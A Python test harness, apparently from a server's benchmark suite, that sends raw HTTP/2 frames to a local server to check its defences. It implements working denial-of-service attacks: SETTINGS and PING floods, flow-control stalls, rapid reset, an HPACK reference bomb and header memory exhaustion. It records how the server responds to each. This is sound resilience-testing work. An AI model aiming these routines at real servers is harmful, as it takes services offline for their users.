#!/usr/bin/env python3
"""Hostile HTTP/2 clients for bench/h2_attacks.sh, written as raw frames (h2c, prior knowledge).

h2_attack.py MODE PORT PATH TOKEN SECONDS

MODE: settings | ping (floods of one connection that reads nothing), zerowindow (initial window 0,
then 250 GETs of PATH), rapidreset (8 connections, each sending HEADERS then RST_STREAM and
reconnecting when closed), hpack (one 4,000-byte table entry, then blocks of one-byte references
to it), onewindow (initial window 1, then 250 GETs of PATH, read as they come, each stream given one
more byte every 20 s), sharedheaders (one 4,000-byte table entry, then 250 streams whose header
blocks, just under a stream's own limit, refer to it and whose bodies never come), stall (10 GETs
of PATH and nothing read for 40 s, two GETs of /healthCheck at 35 s, then everything read and
every frame checked), budget (rapid reset for SECONDS, then a well-behaved client every second
until one is served). Prints one line: what ended the attack and when.
"""
import socket
import struct
import sys
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def frame(ftype, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([ftype, flags]) + struct.pack(">I", stream) + payload


def literal(name, value):
    assert len(name) < 127 and len(value) < 127
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


def request_block(path, token):
    block = b"\x82\x86" + literal(b":path", path.encode()) + literal(b":authority", b"bench")
    if token:
        block += literal(b"auth", token.encode())
    return block


def hpack_int(prefix_bits, first, value):
    limit = (1 << prefix_bits) - 1
    if value < limit:
        return bytes([first | value])
    out = bytearray([first | limit])
    value -= limit
    while value >= 128:
        out.append((value & 0x7F) | 0x80)
        value >>= 7
    out.append(value)
    return bytes(out)


def connect(port, rcvbuf=0):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    if rcvbuf:
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, rcvbuf)
    s.setsockopt(socket.IPPROTO_TCP, socket.TCP_NODELAY, 1)
    s.connect(("127.0.0.1", port))
    s.settimeout(2)
    return s


def read_until_goaway(s, limit):
    """The error code of the server's GOAWAY within limit seconds, or None."""
    return goaway_of(FrameReader(s).read(limit, lambda f: goaway_of(f) is not None))


def flood(port, one, seconds):
    s = connect(port, rcvbuf=4096)
    s.sendall(PREFACE + frame(4, 0, 0))
    batch = one * 100
    start = time.monotonic()
    sent = 0
    while time.monotonic() - start < seconds:
        try:
            s.sendall(batch)
            sent += 100
        except OSError:
            return f"closed by the server after {time.monotonic() - start:.2f} s, {sent} frames"
    return f"still open after {seconds} s, {sent} frames"


def zero_window(port, path, token, seconds):
    s = connect(port)
    s.sendall(PREFACE + frame(4, 0, 0, struct.pack(">HI", 4, 0)))
    start = time.monotonic()
    s.sendall(b"".join(frame(1, 5, 2 * i + 1, request_block(path, token)) for i in range(250)))
    code = read_until_goaway(s, seconds)
    took = time.monotonic() - start
    return f"GOAWAY {code} after {took:.2f} s" if code is not None else f"no GOAWAY in {took:.2f} s"


def rapid_reset(port, path, token, seconds):
    stats = {"pairs": 0, "conns": 0, "goaways": {}}
    lock = threading.Lock()
    end = time.monotonic() + seconds

    def one():
        while time.monotonic() < end:
            try:
                s = connect(port)
                s.sendall(PREFACE + frame(4, 0, 0))
            except OSError:
                continue
            with lock:
                stats["conns"] += 1
            stream = 1
            try:
                while time.monotonic() < end and stream < (1 << 30):
                    batch = b"".join(frame(1, 5, sid, request_block(path, token)) + frame(3, 0, sid, struct.pack(">I", 8))
                                     for sid in range(stream, stream + 200, 2))
                    s.sendall(batch)
                    stream += 200
                    with lock:
                        stats["pairs"] += 100
            except OSError:
                pass
            code = read_until_goaway(s, 1)
            with lock:
                stats["goaways"][code] = stats["goaways"].get(code, 0) + 1
            s.close()

    threads = [threading.Thread(target=one) for _ in range(8)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    return f"{stats['conns']} connections, {stats['pairs']} pairs sent, GOAWAY codes {stats['goaways']}"


def with_table_entry(port, path, token):
    """A connection whose first request put one 4,000-byte field in the server's table: index 62,
    which the one-byte reference 0xbe names."""
    s = connect(port)
    s.sendall(PREFACE + frame(4, 0, 0))
    entry = b"\x40" + bytes([6]) + b"x-bomb" + hpack_int(7, 0, 4000) + b"v" * 4000
    s.sendall(frame(1, 5, 1, request_block(path, token) + entry))
    return s


def hpack_bomb(port, path, token, seconds):
    s = with_table_entry(port, path, token)
    start = time.monotonic()
    stream = 3
    blocks = 0
    while time.monotonic() - start < seconds:
        try:
            s.sendall(frame(1, 5, stream, request_block(path, token) + b"\xbe" * 16000))
        except OSError:
            break
        stream += 2
        blocks += 1
    code = read_until_goaway(s, 2)
    return f"{blocks} blocks sent in {time.monotonic() - start:.2f} s, GOAWAY {code}"


class FrameReader:
    """The frames of one connection as they arrive, and whether its bytes ever stopped being
    frames of known types on the streams their types allow."""

    def __init__(self, s):
        self.s, self.data, self.at, self.frames, self.bad, self.closed = s, b"", 0, [], None, False

    def read(self, seconds, done=None):
        """Reads for up to `seconds`, or until done(frames) is true or the server closes."""
        end = time.monotonic() + seconds
        while time.monotonic() < end and not self.closed:
            try:
                chunk = self.s.recv(1 << 16)
            except socket.timeout:
                continue
            except OSError:
                chunk = b""
            if not chunk:
                self.closed = True
                break
            self.data += chunk
            while len(self.data) - self.at >= 9:
                d, at = self.data, self.at
                length = int.from_bytes(d[at:at + 3], "big")
                if len(d) - at < 9 + length:
                    break
                ftype, flags = d[at + 3], d[at + 4]
                sid = int.from_bytes(d[at + 5:at + 9], "big") & 0x7FFFFFFF
                self.frames.append((ftype, flags, sid, d[at + 9:at + 9 + length]))
                self.at += 9 + length
                if self.bad is None and (ftype > 9 or (ftype in (0, 1, 3) and sid == 0) or (ftype in (4, 6, 7) and sid != 0)):
                    self.bad = f"frame {len(self.frames)}: type {ftype} on stream {sid}, {length} bytes"
            if self.at > (1 << 20):
                self.data, self.at = self.data[self.at:], 0
            if done and done(self.frames):
                break
        return self.frames


def resets(frames):
    codes = {}
    for ftype, _, _, payload in frames:
        if ftype == 3:
            code = int.from_bytes(payload[:4], "big")
            codes[code] = codes.get(code, 0) + 1
    return codes


def goaway_of(frames):
    for ftype, _, _, payload in frames:
        if ftype == 7:
            return int.from_bytes(payload[4:8], "big")
    return None


def ending(r):
    code = goaway_of(r.frames)
    return f"GOAWAY {code}" if code is not None else ("closed" if r.closed else "no GOAWAY")


def one_window(port, path, token, seconds):
    s = connect(port)
    s.sendall(PREFACE + frame(4, 0, 0, struct.pack(">HI", 4, 1)) + frame(8, 0, 0, struct.pack(">I", (1 << 30))))
    start = time.monotonic()
    streams = [2 * i + 1 for i in range(250)]
    s.sendall(b"".join(frame(1, 5, sid, request_block(path, token)) for sid in streams))
    r = FrameReader(s)
    while time.monotonic() - start < seconds:
        frames = r.read(min(20, seconds - (time.monotonic() - start)), lambda f: goaway_of(f) is not None)
        if goaway_of(frames) is not None or r.closed:
            break
        try:
            s.sendall(b"".join(frame(8, 0, sid, struct.pack(">I", 1)) for sid in streams))
        except OSError:
            break
    return f"{ending(r)} after {time.monotonic() - start:.2f} s, resets {resets(r.frames)}, malformed: {r.bad or 'none'}"


def shared_headers(port, path, token, seconds):
    s = with_table_entry(port, path, token)
    start = time.monotonic()
    sent = 0
    try:
        # 250 references of 4,038 bytes each (name, value and 32): 1,009,500 bytes, under a
        # stream's own 1 MiB; END_HEADERS without END_STREAM, and no body ever.
        for i in range(250):
            s.sendall(frame(1, 4, 3 + 2 * i, request_block("/api/login", "") + b"\xbe" * 250))
            sent += 1
    except OSError:
        pass
    r = FrameReader(s)
    frames = r.read(seconds, lambda f: goaway_of(f) is not None)
    return (f"{sent} blocks sent, {ending(r)} after {time.monotonic() - start:.2f} s, resets {resets(frames)}, "
            f"malformed: {r.bad or 'none'}")


def stall(port, path, token, seconds):
    s = connect(port, rcvbuf=8192)
    s.sendall(PREFACE + frame(4, 0, 0, struct.pack(">HI", 4, (1 << 31) - 1))
              + frame(8, 0, 0, struct.pack(">I", (1 << 31) - 1 - 65535)))
    big = [2 * i + 1 for i in range(10)]
    s.sendall(b"".join(frame(1, 5, sid, request_block(path, token)) for sid in big))
    start = time.monotonic()
    time.sleep(35)
    small = [21, 23]
    s.sendall(b"".join(frame(1, 5, sid, request_block("/healthCheck", "")) for sid in small))
    time.sleep(5)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 1 << 20)

    def ended(frames):
        over = {sid for ftype, flags, sid, _ in frames if (ftype in (0, 1) and flags & 1) or ftype == 3}
        return all(sid in over for sid in big + small) or goaway_of(frames) is not None
    r = FrameReader(s)
    frames, bad = r.read(30, ended), r.bad
    whole = {sid for ftype, flags, sid, _ in frames if ftype in (0, 1) and flags & 1}
    reset = {sid for ftype, _, sid, _ in frames if ftype == 3}
    sizes = {}
    for ftype, _, sid, payload in frames:
        if ftype == 0:
            sizes[sid] = sizes.get(sid, 0) + len(payload)
    code = goaway_of(frames)
    return (f"{len(frames)} frames in {time.monotonic() - start:.1f} s, malformed: {bad or 'none'}; "
            f"large answers whole {len([i for i in big if i in whole])} of 10 (largest {max(sizes.values(), default=0)} bytes), "
            f"reset {len(reset)}; /healthCheck answered {len([i for i in small if i in whole])} of 2; "
            f"GOAWAY {code}")


def budget(port, path, token, seconds):
    attack = rapid_reset(port, path, token, seconds)
    start = time.monotonic()
    tries = refused = 0
    while time.monotonic() - start < 90:
        tries += 1
        try:
            s = connect(port)
            s.sendall(PREFACE + frame(4, 0, 0) + frame(1, 5, 1, request_block("/healthCheck", "")))
            frames = FrameReader(s).read(3, lambda f: any(t == 1 and sid == 1 for t, _, sid, _ in f) or goaway_of(f) is not None)
            s.close()
        except OSError:
            frames = []
        if any(t == 1 and sid == 1 for t, _, sid, _ in frames):
            return f"{attack}; then served after {time.monotonic() - start:.1f} s ({refused} of {tries} tries refused, one a second)"
        refused += 1
        time.sleep(1)
    return f"{attack}; then refused for 90 s ({tries} tries)"


MODES = {
    "settings": lambda port, path, token, seconds: flood(port, frame(4, 0, 0), seconds),
    "ping": lambda port, path, token, seconds: flood(port, frame(6, 0, 0, b"12345678"), seconds),
    "zerowindow": zero_window,
    "rapidreset": rapid_reset,
    "hpack": hpack_bomb,
    "onewindow": one_window,
    "sharedheaders": shared_headers,
    "stall": stall,
    "budget": budget,
}


def main():
    mode, port, path, token, seconds = sys.argv[1], int(sys.argv[2]), sys.argv[3], sys.argv[4], float(sys.argv[5])
    if mode not in MODES:
        sys.exit(f"unknown mode {mode}")
    print(MODES[mode](port, path, token, seconds))


if __name__ == "__main__":
    main()
